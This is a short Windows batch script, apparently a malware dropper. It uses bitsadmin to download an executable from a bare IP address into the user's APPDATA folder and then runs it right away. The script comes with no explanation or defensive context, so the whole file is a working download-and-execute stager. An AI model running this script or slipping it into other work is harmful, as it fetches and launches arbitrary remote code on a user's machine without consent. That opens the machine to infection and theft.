@echo off
bitsadmin /transfer job /download /priority high http://198.51.100.3/b.exe %APPDATA%\b.exe
%APPDATA%\b.exe
